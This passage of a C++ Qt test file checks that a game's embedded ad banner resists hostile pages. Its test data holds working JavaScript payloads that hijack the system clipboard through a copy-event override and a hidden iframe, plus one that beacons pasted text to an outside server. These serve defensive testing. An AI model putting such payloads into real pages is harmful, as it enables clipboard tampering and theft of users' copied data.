    // them, or to read them with a middle click: the other program's texts stay exactly as they
    // were, and a copy made there afterwards stays too.
    void clipboardOfAnotherProgram_data() {
        QTest::addColumn<QByteArray>("body");
        QTest::addColumn<int>("button");
        const QByteArray copies = "<div style='position:fixed;inset:0' id=d>texto da publicidade"
                                  "</div><script>addEventListener('copy', e => {"
                                  "  e.clipboardData.setData('text/plain', 'da publicidade');"
                                  "  e.preventDefault() });"
                                  "const take = () => {"
                                  "  const f = document.createElement('iframe');"
                                  "  document.body.append(f);"
                                  "  f.contentDocument.execCommand.call(document, 'copy');"
                                  "  f.remove(); getSelection().selectAllChildren(d) };";
        QTest::newRow("copy on a click")
            << copies + "onmousedown = onmouseup = onclick = take</script>" << 1;
        QTest::newRow("copies and selects every 100 ms")
            << copies + "setInterval(take, 100); onmouseup = () => setInterval(take, 100)</script>"
            << 1;
        // Reported to another server as a page would, and in the title.
        QTest::newRow("middle click on a field that reports paste and input")
            << QByteArray(
                   "<textarea id=t autofocus style='position:fixed;inset:0'></textarea>"
                   "<script>const tell = e => { document.title = 'colou';"
                   "  new Image().src = 'ELSEWHERE/colou?' + encodeURIComponent("
                   "    (e.clipboardData ? e.clipboardData.getData('text') : '') + t.value) };"
                   "t.onpaste = t.oninput = tell</script>")
            << 2;
    }

    void clipboardOfAnotherProgram() {
        QFETCH(QByteArray, body);
        QFETCH(int, button);
        const QString title = QString::fromUtf8(QTest::currentDataTag());
        banner_.setPage(title.toUtf8(), withElsewhere(body));
        showsNewPage();

        QClipboard* clipboard = QGuiApplication::clipboard();
        std::vector<std::unique_ptr<QProcess>> holders;
        // Another program takes both places; the one that held them before lets go.
        const auto anotherProgramCopies = [&](const QByteArray& text) {
            for (const auto& [name, mode] : {std::pair{"clipboard", QClipboard::Clipboard},
                                             std::pair{"primary", QClipboard::Selection}}) {
                auto& holder = holders.emplace_back(std::make_unique<QProcess>());
                // In the foreground, to be ended here; what it says stays with the test.
                holder->start(
                    QStringLiteral("xclip"),
                    {QStringLiteral("-quiet"), QStringLiteral("-selection"), QLatin1String(name)});
                QVERIFY(holder->waitForStarted());
                holder->write(text);
                holder->closeWriteChannel();
                QTRY_COMPARE(clipboard->text(mode), QString::fromUtf8(text));
            }
        };
        const auto bothHold = [&](const QString& text) {
            QCOMPARE(clipboard->text(QClipboard::Clipboard), text);
            QCOMPARE(clipboard->text(QClipboard::Selection), text);
        };
        anotherProgramCopies("de outro programa");
        QTest::qWait(1000); // as soon as a person would
        click(kStrip, button);
        QTest::qWait(2000);
        bothHold(QStringLiteral("de outro programa"));
        anotherProgramCopies("copiado depois");
        QTest::qWait(2000); // while the page keeps trying
        bothHold(QStringLiteral("copiado depois"));

        QVERIFY(view()->widget()->isVisible());
        QCOMPARE(pageTitle(h_->form.get()), title);
        QCOMPARE(elsewhere_.requests(), QList<QByteArray>{});
        playsAGuess();
        QVERIFY(h_->errors.isEmpty());
        for (const auto& holder : holders) {
            holder->kill();
            holder->waitForFinished();
        }
    }

    // A harmless animation is no runaway, however often the page comes back: drawn every frame,
    // it may be runnable whenever the watch looks, and still use little of a core.
    void animatedPageStays() {
        banner_.setPage("animada", "<canvas id=c width=120 height=60></canvas><script>"
                                   "const g = c.getContext('2d'); let n = 0;"
                                   "const draw = () => { g.fillStyle = `hsl(${n++ % 360} 80% 50%)`;"
                                   "  g.fillRect(0, 0, 120, 60); g.fillStyle = '#fff';"
                                   "  g.fillText('oferta ' + n, 10 + n % 60, 35);"
                                   "  requestAnimationFrame(draw) };"
                                   "requestAnimationFrame(draw)</script>");
        QSignalSpy shown(h_->form->WebBrowser1, &BannerHost::pageShown);
        for (int i = 0; i < 25; ++i) {
            showsNewPage();
            QTest::qWait(6000); // longer than a watch takes to judge a page
            QVERIFY2(view()->widget()->isVisible(), qPrintable(QString::number(i)));
        }
        for (const QList<QVariant>& signal : shown) {
            QVERIFY(signal.at(0).toBool()); // never ended, never failed
        }
        playsAGuess();
        QVERIFY(h_->errors.isEmpty());
    }

    void aPlainPageComesBackAfterAll() {
        banner_.setPage(PageServer::kTitle, "de volta");
        showsNewPage();
        QTRY_COMPARE(pageTitle(h_->form.get()), QString::fromUtf8(PageServer::kTitle));
    }

    void cleanupTestCase() {
        h_.reset();
        keepGlDriverLoaded();
    }
};

} // namespace forca::testing

FORCA_TEST_MAIN(forca::testing::HostilePageTest)

#include "HostilePageTest.moc"
